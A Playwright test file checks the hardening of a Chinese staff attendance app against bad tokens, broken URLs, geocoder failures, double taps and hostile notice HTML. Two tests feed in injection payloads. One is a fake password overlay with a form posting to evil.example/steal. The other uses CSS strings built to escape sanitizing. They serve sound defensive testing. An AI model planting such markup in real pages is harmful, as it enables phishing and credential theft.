import { beforeEach, describe, it } from 'node:test'
import assert from 'node:assert/strict'
import type { Route } from 'playwright-core'
import { browserSuite } from './forms'

// What the phone reports (WGS-84), a few metres from the workplace the stand-in server holds.
const AT_WORK = { latitude: 36.6171, longitude: 101.7782 }

describe('hardening', () => {
  const errors: string[] = []
  // The error listener is attached before any address is opened, so errors of the first load count
  // too. The onRoute here is atUrl: it checks the address, not which page is drawn.
  const { h, page, toast, atUrl: onRoute, answerWith } = browserSuite({ geolocation: AT_WORK, started: (h) => h.page.on('pageerror', (e) => errors.push(e.message)) })
  const sent = async (method: string, path: string) => (await h.requests()).filter((r) => r.method === method && r.url.split('?')[0].endsWith(path))
  // The route's answers wait until the test has tapped as often as it means to.
  const holdBack = async (pattern: string, ms = 600) => {
    // The wait comes before the request is passed on, so the server logs it only after the delay.
    // The handler stays until unrouteAll.
    await h.page.route(pattern, async (route: Route) => {
      await new Promise((r) => setTimeout(r, ms))
      await route.continue()
    })
  }

  // Runs after the suite's own reset, which browserSuite registered first. Routes set by one test
  // would otherwise still answer in the next. Leaving for about:blank unloads the app but keeps
  // its localStorage, and setting the length to 0 empties the very array the listener pushes to.
  beforeEach(async () => {
    await h.page.unrouteAll()
    await h.page.goto('about:blank')
    errors.length = 0
  })

  it('leads a stored token that no header can carry to the login page', async () => {
    // Written on the login page, which sends nothing with the token; the mine tab then starts fresh.
    await h.open('pages/login/login')
    await h.page.evaluate(() => {
      localStorage.clear()
      // JSON.stringify writes the line break as an escape, so parsing gives back a token with a
      // real line break, which a header value cannot hold.
      localStorage.setItem('lx:token', JSON.stringify('eyJhbGciOiJIUzI1NiJ9\n.broken'))
      localStorage.setItem('lx:userInfo', JSON.stringify({ id: 'u1001', username: 'zhangwei', realname: '张卫东' }))
    })
    // Going straight to the mine tab would change only the hash, and the running app would not
    // start afresh with the stored token.
    await h.page.goto('about:blank')
    await h.page.goto(`${h.base}/#/pages/my/my`)
    await toast('登录失效,即将为您跳转登录').waitFor()
    await onRoute('pages/login/login')
    await page().getByRole('button', { name: '登录' }).waitFor()
    assert.ok(!(await h.page.getByText('无网络或服务器断开连接').isVisible()))
    assert.deepEqual(errors, [])
  })

  it('opens the entry page for an address that cannot be read', async () => {
    await h.login()
    // The first two end in a lone %, which decodeURIComponent refuses. The third decodes without
    // error, but its slashes are escaped, and it too must end at the entry page.
    for (const address of ['#/%', '#/pages/index/news/newDetail%', '#/pages%2Findex%2Fnews%2FnewDetail?id=1']) {
      await h.page.goto('about:blank')
      await h.page.goto(`${h.base}/${address}`)
      await h.page.locator('.page[data-route="pages/index/index"]:visible').waitFor()
      await onRoute('pages/index/index')
      await h.page.locator('.tab-bar__item', { hasText: '首页' }).waitFor()
    }
    assert.deepEqual(errors, [])
    await h.shot('hardening-entry-from-broken-address')
  })

  it('punches at the workplace while the reverse geocoder answers 500, with an empty address', async () => {
    await h.page.route('**/geocoder/reverse**', (route) => route.fulfill({ status: 500, contentType: 'text/plain', body: 'geocoder down' }))
    await h.login()
    await h.open('pages/teachposition/opensignin/opensignin')
    await page().locator('.signin__circle--on').waitFor()
    await page().locator('.signin__time').filter({ hasText: /^\d{2}:\d{2}:\d{2}$/ }).waitFor()
    assert.equal((await page().locator('.signin__address').textContent())?.trim(), '')
    await h.shot('hardening-clock-in-without-address')
    await page().locator('.signin__circle').click()
    await toast('打卡成功').waitFor()
    const punches = await sent('POST', '/app/staff/attendance/signIn')
    assert.equal(punches.length, 1)
    // The field must be there and be an empty string; a body that left it out would fail here.
    assert.equal(JSON.parse(punches[0].body).signLocaton, '')
  })

  it('sends one login and one password change for three quick taps', async () => {
    await h.open('pages/login/login')
    // An earlier test may have left a session behind, and storage can be cleared only from a page
    // of the app's origin, hence the first opening. Signing in by h.login would add a request to
    // the same path and spoil the count.
    await h.page.evaluate(() => localStorage.clear())
    await h.open('pages/login/login')
    await holdBack('**/app/login/accountLogin')
    await page().locator('input[placeholder="请输入账号/手机号"]').fill('zhangwei')
    await page().locator('input[placeholder="请输入密码"]').fill('123456')
    await page().getByRole('button', { name: '登录' }).click({ clickCount: 3 })
    await onRoute('pages/index/index')
    // Leaves time for a surplus request to reach the log before the count.
    await h.page.waitForTimeout(300)
    assert.equal((await sent('POST', '/app/login/accountLogin')).length, 1)

    await holdBack('**/app/my/userInfo/updatePassword')
    await h.open('pages/my/information/passwd/passwd')
    const inputs = page().locator('input[type="password"]')
    await inputs.nth(0).fill('123456')
    await inputs.nth(1).fill('Lx2026pw')
    await inputs.nth(2).fill('Lx2026pw')
    await page().getByRole('button', { name: '确认修改' }).click({ clickCount: 3 })
    await toast('密码修改成功').waitFor()
    assert.equal((await sent('PUT', '/app/my/userInfo/updatePassword')).length, 1)
    await h.page.waitForTimeout(300)
    assert.ok(!(await h.page.getByText('原密码输入错误').isVisible()))
  })

  /** Opens a notice of this rich text, ending in "请于本周内核对。", and gives its block. */
  async function openNotice(id: string, msgContent: string) {
    await answerWith('**/app/appHome/queryNoticeById**', { id, titile: '关于核对个人信息的通知', sendTime: '2026-03-02 09:00:00', msgContent })
    await h.login()
    await h.open(`pages/index/news/newDetail?id=${id}&type=1`)
    const body = page().locator('.rich-text')
    await body.getByText('请于本周内核对。').waitFor()
    return body
  }
  /** The back arrow is still the topmost thing where it is drawn, and takes the tap. */
  async function backArrowOnTop() {
    const back = h.page.locator('.title-bar__back:visible')
    const box = (await back.boundingBox())!
    const hit = await h.page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('.title-bar__back') !== null, [box.x + box.width / 2, box.y + box.height / 2])
    assert.ok(hit, 'the back arrow is covered')
    return back
  }

  it('shows a hostile notice without its form, its style sheet or its overlay', async () => {
    const body = await openNotice(
      'n1',
      '<style>.title-bar{display:none}</style>' +
        '<div style="position:fixed;inset:0;z-index:99999;background:#fff">请输入密码以核对：</div>' +
        '<form action="http://evil.example/steal"><input name=pw type=password><button>确认</button></form>' +
        '<p style="color:#e81414;text-align:center;transform:scale(3)">请于本周内核对。</p>',
    )
    assert.equal(await body.locator('form, input, button, style').count(), 0)
    assert.equal(await body.evaluate((el) => getComputedStyle(el).contain), 'content')
    assert.equal(await body.locator('p').getAttribute('style'), 'color: #e81414; text-align: center')
    const back = await backArrowOnTop()
    await h.shot('hardening-hostile-notice')
    await back.click()
    await onRoute('pages/index/index')
  })

  it('keeps a notice inside its block by its styles and classes alone, without the block\'s containment', async () => {
    const body = await openNotice(
      'n2',
      `<div class="cover" style="font-family: 'x\n; position: fixed; inset: 0; z-index: 99999; background-color: #fff">请输入密码以核对：</div>` +
        `<div class="cover" style="color: url(a'b); position: fixed; inset: 0; z-index: 99999; font-family: 'x'">请输入密码以核对：</div>` +
        '<div class="van-overlay">盖住</div><div class="app-splash">盖住</div>' +
        '<p class="ql-align-center title-bar">请于本周内核对。</p>',
    )
    await body.evaluate((el) => el.style.setProperty('contain', 'none'))
    const placed = await body.locator('div, p').evaluateAll((els) => els.map((el) => [el.className, getComputedStyle(el).position, getComputedStyle(el).zIndex]))
    assert.deepEqual(placed, [['cover', 'static', 'auto'], ['cover', 'static', 'auto'], ['', 'static', 'auto'], ['', 'static', 'auto'], ['ql-align-center', 'static', 'auto']])
    await backArrowOnTop()
    await h.shot('hardening-hostile-notice-uncontained')
  })
})
